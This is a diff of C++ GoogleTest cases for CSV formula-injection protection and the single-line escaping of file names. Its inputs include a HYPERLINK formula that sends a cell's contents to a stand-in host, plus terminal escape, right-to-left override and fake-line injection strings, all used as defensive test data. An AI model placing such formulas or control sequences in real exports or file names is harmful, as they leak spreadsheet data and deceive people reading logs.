@@ -99,6 +99,122 @@ INSTANTIATE_TEST_SUITE_P(
                       Caso{"only quotes", "\"\"", "\"\"\"\"\"\""}, Caso{"lf", "a\nb", "\"a\nb\""},
                       Caso{"cr", "a\rb", "\"a\rb\""}, Caso{"semicolon", "a;b", "a;b"}));
 
+// A cell a spreadsheet would evaluate gets an apostrophe first, then the usual quoting.
+struct CasoCella {
+    const char* nome;
+    std::string testo;
+    std::string protetta;
+    std::string grezza;
+};
+void PrintTo(const CasoCella& c, std::ostream* os)
+{
+    *os << c.nome;
+}
+
+class CellaCsv : public ::testing::TestWithParam<CasoCella>
+{
+};
+
+TEST_P(CellaCsv, ProtettaEGrezza)
+{
+    std::string protetta, grezza;
+    AggiungiCellaCsv(protetta, GetParam().testo, TestoCsv::Protetto);
+    AggiungiCellaCsv(grezza, GetParam().testo, TestoCsv::Grezzo);
+    EXPECT_EQ(protetta, GetParam().protetta);
+    EXPECT_EQ(grezza, GetParam().grezza);
+    EXPECT_EQ(SembraFormula(GetParam().testo), protetta != grezza);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Casi, CellaCsv,
+    ::testing::Values(
+        CasoCella{"robustness: formula", "=1+1", "'=1+1", "=1+1"},
+        CasoCella{"robustness: link carrying a cell", "=HYPERLINK(\"http://x/?\"&B2,\"clic\")",
+                  "\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"clic\"\")\"",
+                  "\"=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"clic\"\")\""},
+        CasoCella{"robustness: plus", "+39 051 123", "'+39 051 123", "+39 051 123"},
+        CasoCella{"robustness: minus", "-2+3", "'-2+3", "-2+3"},
+        CasoCella{"robustness: at", "@SUM(A1:A9)", "'@SUM(A1:A9)", "@SUM(A1:A9)"},
+        CasoCella{"robustness: tab", "\t=1", "'\t=1", "\t=1"},
+        CasoCella{"robustness: carriage return", "\r=1", "\"'\r=1\"", "\"\r=1\""},
+        CasoCella{"robustness: formula with a comma", "=A1,B1", "\"'=A1,B1\"", "\"=A1,B1\""},
+        CasoCella{"nominal: equals inside", "a=b", "a=b", "a=b"},
+        CasoCella{"nominal: blank first", " =1", " =1", " =1"},
+        CasoCella{"nominal: apostrophe already", "'=1", "'=1", "'=1"},
+        CasoCella{"nominal: empty", "", "", ""},
+        CasoCella{"nominal: line feed first", "\n=1", "\"\n=1\"", "\"\n=1\""}),
+    [](const auto& info) {
+        std::string n = info.param.nome;
+        for (char& c : n) {
+            if (!isalnum(static_cast<unsigned char>(c))) {
+                c = '_';
+            }
+        }
+        return n;
+    });
+
+TEST(Csv, OgniCellaProtettaAncheIlNomeDelFile)
+{
+    Scheda s;
+    s.valore(Campo::ETitolo) = "=1+1";
+    s.valore(Campo::CBDisciplina6) = "@x";
+    s.righe(Campo::MDescriz) = {"-uno", "=due"};
+    s.righe(Campo::MCommenti) = {"+"};
+    const std::string r = RecordCsv("=x.vd4", s);
+    EXPECT_EQ(r.rfind("'=x.vd4,'=1+1,", 0), 0u) << r;
+    EXPECT_NE(r.find(",'@x,\"'-uno\n=due\",,'+\r\n"), std::string::npos) << r;
+    const std::string grezzo = RecordCsv("=x.vd4", s, TestoCsv::Grezzo);
+    EXPECT_EQ(grezzo.rfind("=x.vd4,=1+1,", 0), 0u) << grezzo;
+    EXPECT_NE(grezzo.find(",@x,\"-uno\n=due\",,+\r\n"), std::string::npos) << grezzo;
+}
+
+class NomeInRiga : public ::testing::TestWithParam<Caso>
+{
+};
+
+TEST_P(NomeInRiga, UnaRigaSolaEDistinguibile)
+{
+    const std::string r = NomePerRiga(GetParam().ingresso);
+    EXPECT_EQ(r, GetParam().atteso);
+    EXPECT_EQ(r.find_first_of("\n\r"), std::string::npos);
+    if (r.front() == '"') {
+        // A quoted name is a JSON string that reads back to the name.
+        ErroreJson e;
+        const auto v = AnalizzaJson(r, e);
+        ASSERT_TRUE(v) << e.messaggio();
+        ASSERT_EQ(v->tipo, ValoreJson::Tipo::Stringa);
+    }
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Casi, NomeInRiga,
+    ::testing::Values(
+        Caso{"nominal: plain", "dir/scheda 1.vd4", "dir/scheda 1.vd4"},
+        Caso{"nominal: colon alone", "a:b.vd4", "a:b.vd4"},
+        Caso{"robustness: newline", "a\nb.vd4", "\"a\\u000ab.vd4\""},
+        Caso{"robustness: carriage return", "a\rb", "\"a\\u000db\""},
+        Caso{"robustness: a fake line", "x.vd4: ok\ny.vd4", "\"x.vd4: ok\\u000ay.vd4\""},
+        Caso{"robustness: colon blank", "a: b", "\"a: b\""},
+        Caso{"robustness: quote first", "\"a\"", "\"\\\"a\\\"\""},
+        Caso{"robustness: backslash", "a\\b", "\"a\\\\b\""},
+        Caso{"robustness: tab", "a\tb", "\"a\\u0009b\""},
+        Caso{"robustness: delete", "a\x7f", "\"a\\u007f\""},
+        Caso{"robustness: latin1 byte", "caff\xE8.vd4", "\"caff\\udce8.vd4\""},
+        Caso{"robustness: escape sequence", "\x1b[2J", "\"\\u001b[2J\""},
+        Caso{"robustness: C1 control",
+             "a\xC2\x85"
+             "b",
+             "\"a\\u0085b\""},
+        Caso{"robustness: right-to-left override",
+             "a\xE2\x80\xAE"
+             "b",
+             "\"a\\u202eb\""},
+        Caso{"robustness: line separator",
+             "a\xE2\x80\xA8"
+             "b",
+             "\"a\\u2028b\""},
+        Caso{"nominal: accented letters kept", "caff\xC3\xA8.vd4", "\"caff\xC3\xA8.vd4\""}));
+
 TEST(Csv, IntestazioneConTuttiICampi)
 {
     std::string atteso = "file";
